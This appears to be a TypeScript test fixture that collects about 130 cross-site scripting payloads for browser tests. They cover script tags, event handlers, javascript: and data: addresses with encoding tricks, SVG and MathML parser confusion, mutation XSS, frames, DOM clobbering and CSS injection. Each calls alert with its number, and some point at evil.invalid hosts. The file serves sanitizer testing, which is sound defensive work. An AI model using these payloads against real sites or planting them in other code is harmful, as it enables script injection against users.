// Script-injection attempts for the browser tests, grouped by the trick they use. Each
// payload calls `alert(§)`, where § becomes the payload's number, so a hit names its payload.

const classic = [
  '<script>alert(§)</script>',
  '<SCRIPT>alert(§)</SCRIPT>',
  '<ScRiPt>alert(§)</sCrIpT>',
  '<script src=data:,alert(§)></script>',
  '<script>/*</script><script>*/alert(§)</script>',
  '<scr<script>ipt>alert(§)</scr</script>ipt>',
  '"><script>alert(§)</script>',
  "'><script>alert(§)</script>",
  '</p></div><script>alert(§)</script>',
  '<script\n>alert(§)</script\n>',
  '<img src=x onerror=alert(§)>',
  '<IMG SRC=x ONERROR=alert(§)>',
  '<img src=x onerror="alert(§)">',
  '<img/src=x/onerror=alert(§)>',
  '<img src=x onerror\n=\nalert(§)>',
  '<img src="x" onerror=&#97;&#108;&#101;&#114;&#116;(§)>',
  '<img src=x:alert(alt) onerror=eval(src) alt=§>',
  '<img """><script>alert(§)</script>">',
  '<svg onload=alert(§)>',
  '<svg/onload=alert(§)>',
  '<body onload=alert(§)>',
  '<input autofocus onfocus=alert(§)>',
  '<select autofocus onfocus=alert(§)></select>',
  '<textarea autofocus onfocus=alert(§)></textarea>',
  '<details open ontoggle=alert(§)>',
  '<video><source onerror=alert(§)></video>',
  '<audio src=x onerror=alert(§)></audio>',
  '<marquee onstart=alert(§)>x</marquee>',
  '<div onmouseover=alert(§)>hover</div>',
  '<p style="x:expression(alert(§))">x</p>',
];

/**
 * Addresses in attributes that browsers load or follow. A URL's scheme is matched without regard
 * to case, leading spaces and control characters are dropped, tabs and line breaks inside it are
 * removed, and character references are decoded before any of that, so comparing the raw text with
 * one spelling would miss the others. The first map entry uses § in both name and usemap, so entry
 * 52 pairs m52 with #m52 and does not collide with another map. Hosts under .invalid never
 * resolve.
 */
const scriptAddresses = [
  '<a href="javascript:alert(§)">link</a>',
  '<a href="JaVaScRiPt:alert(§)">link</a>',
  '<a href=" javascript:alert(§)">link</a>',
  '<a href="java\tscript:alert(§)">link</a>',
  '<a href="java\nscript:alert(§)">link</a>',
  '<a href="java&#x09;script:alert(§)">link</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(§)">link</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(§)">link</a>',
  '<a href="&#0000106avascript:alert(§)">link</a>',
  '<a href="javascript&colon;alert(§)">link</a>',
  '<a href="\x01javascript:alert(§)">link</a>',
  '<a href="jav&#x0D;ascript:alert(§)">link</a>',
  '<a href="javascript://%0Aalert(§)">link</a>',
  '<a href="vbscript:alert(§)">link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>',
  '<a href="data:text/html,<script>alert(§)</script>">link</a>',
  '<a href="//evil.invalid/§">protocol-relative</a>',
  '<a href="/wp-json/api/menu?_jsonp=alert">relative</a>',
  '<img src="javascript:alert(§)">',
  '<iframe src="javascript:alert(§)"></iframe>',
  '<iframe src="data:text/html,<script>alert(§)</script>"></iframe>',
  '<map name="m§"><area shape="rect" coords="0,0,99,99" href="javascript:alert(§)"></map><img usemap="#m§" src="https://evil.invalid/a.png">',
  '<map name="n§"><area href="//evil.invalid/"></map>',
  '<form action="javascript:alert(§)"><button>go</button></form>',
  '<button formaction="javascript:alert(§)">go</button>',
  '<blockquote cite="javascript:alert(§)">q</blockquote>',
  '<table background="javascript:alert(§)"><tr><td>x</td></tr></table>',
  '<video poster="javascript:alert(§)"></video>',
  '<img srcset="javascript:alert(§) 1x">',
  '<object data="javascript:alert(§)"></object>',
];

/**
 * Inside svg and math the parser follows other rules than in HTML. A style element there can hold
 * child elements, while in HTML it holds raw text: in entry 78 the closing style tag inside title
 * is part of an attribute under one reading, and under the other it ends the style and leaves the
 * img after it as a live element. set and animate write an attribute after parsing, so the script
 * sits in to or values rather than in the attribute it ends up in.
 */
const namespaces = [
  '<svg><script>alert(§)</script></svg>',
  '<svg><script href="data:,alert(§)"></script></svg>',
  '<svg><a xlink:href="javascript:alert(§)"><text x="10" y="20">svg link</text></a></svg>',
  '<svg><a href="javascript:alert(§)"><text x="10" y="20">svg link</text></a></svg>',
  '<svg><animate onbegin=alert(§) attributeName=x dur=1s></svg>',
  '<svg><set attributeName="onmouseover" to="alert(§)"/></svg>',
  '<svg><animate attributeName="href" values="javascript:alert(§)"/><a><text>x</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><image href=1 onerror=alert(§) /></svg>#x"/></svg>',
  '<svg><foreignObject><img src=x onerror=alert(§)></foreignObject></svg>',
  '<svg><style><img src=x onerror=alert(§)></style></svg>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(§)>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(§)></style></mglyph></table></mtext></math>',
  '<math><mi xlink:href="javascript:alert(§)">m</mi></math>',
  '<math href="javascript:alert(§)">m</math>',
  '<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><textarea><a title="</textarea><img src=# onerror=alert(§)>">',
  '<svg><desc><svg><title><img src=x onerror=alert(§)></title></svg></desc></svg>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(§)>',
  '<svg><p><style><g title="</style><img src=x onerror=alert(§)>">',
];

/**
 * Markup whose meaning can change between one parse and the next. noscript holds raw text when
 * scripting is on and elements when it is off; template keeps its children in a separate fragment
 * that a query over the document does not enter; a comment ends at its first closing mark, so in
 * entry 90 the second img is outside it. The parser also turns image into img, which makes entry
 * 96 an ordinary picture.
 */
const mutation = [
  '<noscript><p title="</noscript><img src=x onerror=alert(§)>"></noscript>',
  '<template><img src=x onerror=alert(§)></template>',
  '<template><script>alert(§)</script></template>',
  '<style><img src=x onerror=alert(§)></style>',
  '<style>@import "javascript:alert(§)";</style>',
  '<title><img src=x onerror=alert(§)></title>',
  '<textarea><img src=x onerror=alert(§)></textarea>',
  '<xmp><img src=x onerror=alert(§)></xmp>',
  '<noembed><img src=x onerror=alert(§)></noembed>',
  '<noframes><img src=x onerror=alert(§)></noframes>',
  '<iframe><img src=x onerror=alert(§)></iframe>',
  '<!--<img src="--><img src=x onerror=alert(§)//">',
  '<![CDATA[><img src=x onerror=alert(§)>]]>',
  '<a title="a"><!--</a><img src=x onerror=alert(§)>-->',
  '<div id="§"><table><a><tr><td><img src=x onerror=alert(§)></td></tr></a></table></div>',
  '<select><template><img src=x onerror=alert(§)></template></select>',
  '<p>x<img src=x onerror=alert(§)//</p>',
  '<image src=x onerror=alert(§)>',
];

/**
 * Elements that bring in another document or change the page around them. srcdoc wins over src, so
 * entry 100 shows its own markup although src names a video site. A base element alters how
 * relative addresses resolve, and a meta refresh navigates without a click. Addresses such as
 * /wp-json/api/menu are on the app's own origin, which script-src 'self' admits by itself. Entries
 * without § keep their text and carry no number.
 */
const frames = [
  '<iframe srcdoc="<script>alert(§)</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=alert(§)&gt;"></iframe>',
  '<iframe src="https://evil.invalid/embed/§"></iframe>',
  '<iframe src="https://www.youtube.com/embed/x" srcdoc="<script>alert(§)</script>"></iframe>',
  '<iframe src="https://www.youtube.com/embed/x" sandbox="allow-scripts allow-same-origin allow-top-navigation allow-modals"></iframe>',
  '<frameset onload=alert(§)><frame src="javascript:alert(§)"></frameset>',
  '<object data="data:text/html,<script>alert(§)</script>"></object>',
  '<object type="text/html" data="/wp-json/api/menu?_jsonp=alert"></object>',
  '<embed src="data:text/html,<script>alert(§)</script>">',
  '<embed src="javascript:alert(§)">',
  '<base href="javascript:alert(§)//">',
  '<base href="https://evil.invalid/">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(§)">',
  '<meta http-equiv="refresh" content="0;url=data:text/html,<script>alert(§)</script>">',
  '<meta http-equiv="Content-Security-Policy" content="script-src *">',
  '<link rel="import" href="data:text/html,<script>alert(§)</script>">',
  '<link rel="stylesheet" href="javascript:alert(§)">',
  '<script src="/wp-json/api/menu?_jsonp=alert"></script>',
  '<script src="/download?url=x"></script>',
  '<isindex action="javascript:alert(§)" type=image>',
];

// Elements named after what the app or its libraries look up, to see it still works.
const clobbering = [
  '<img name="getElementById" src="https://evil.invalid/a.png">',
  '<form id="root"><input name="innerHTML"></form>',
  '<a id="root" href="https://evil.invalid/">root</a>',
  '<img id="__proto__" name="__proto__">',
  '<a id="location" href="javascript:alert(§)">x</a>',
  '<img name="cookie" id="cookie">',
  '<form name="body"><input name="appendChild"></form>',
  '<a id="defaultView"></a><a id="defaultView" name="alert" href="javascript:alert(§)"></a>',
  '<img name="createElement"><img name="querySelector">',
  '<iframe name="top" src="https://www.youtube.com/embed/x"></iframe>',
  '<a id="nerio-config" href="https://evil.invalid/">config</a>',
  '<div id="__NEXT_DATA__">{"x":1}</div><a id="localStorage" name="setItem"></a>',
];

/**
 * Payloads that stay within a style attribute. The quotes written as character references become
 * real quotes when the attribute is read, so the address is still inside url(). Entry 133 runs no
 * script: it would cover the whole window by its fixed position, so it shows in the layout and not
 * through an alert.
 */
const styleAndCss = [
  '<div style="background:url(javascript:alert(§))">x</div>',
  '<div style="background-image:url(&quot;javascript:alert(§)&quot;)">x</div>',
  '<div style="behavior:url(x.htc)">x</div>',
  '<div style="-moz-binding:url(https://evil.invalid/x.xml#x)">x</div>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red">overlay</div>',
  '<span style="color:red;background:url(//evil.invalid/§)">x</span>',
];

/** The payloads, each with its number in place of §. */
export const xssPayloads: readonly string[] = [
  ...classic,
  ...scriptAddresses,
  ...namespaces,
  ...mutation,
  ...frames,
  ...clobbering,
  ...styleAndCss,
].map((payload, index) => payload.replaceAll('§', String(index + 1)));

// Text elements whose content the parser keeps raw until their end tag; closing them after
// each payload keeps one payload from swallowing the next.
const closeRawText =
  '</script></style></title></textarea></xmp></noscript></noembed></noframes></iframe>' +
  '</template></select></option></svg></math></table></a></form>--!>--> ';

/** All payloads as one HTML text, each in its own paragraph. */
export function payloadHtml(payloads: readonly string[] = xssPayloads): string {
  // The payloads go in as they are, without escaping. Numbers were set when xssPayloads was built,
  // so a subset keeps them: entries 31 to 33 passed alone still report 31 to 33, while an entry
  // added to an early group moves the numbers of the later ones. End tags with nothing open are
  // ignored by the parser, but the comment endings stay behind as visible text where no comment is
  // open. An empty list gives an empty string.
  return payloads.map((payload) => `<div>${payload}${closeRawText}</div>`).join('\n');
}
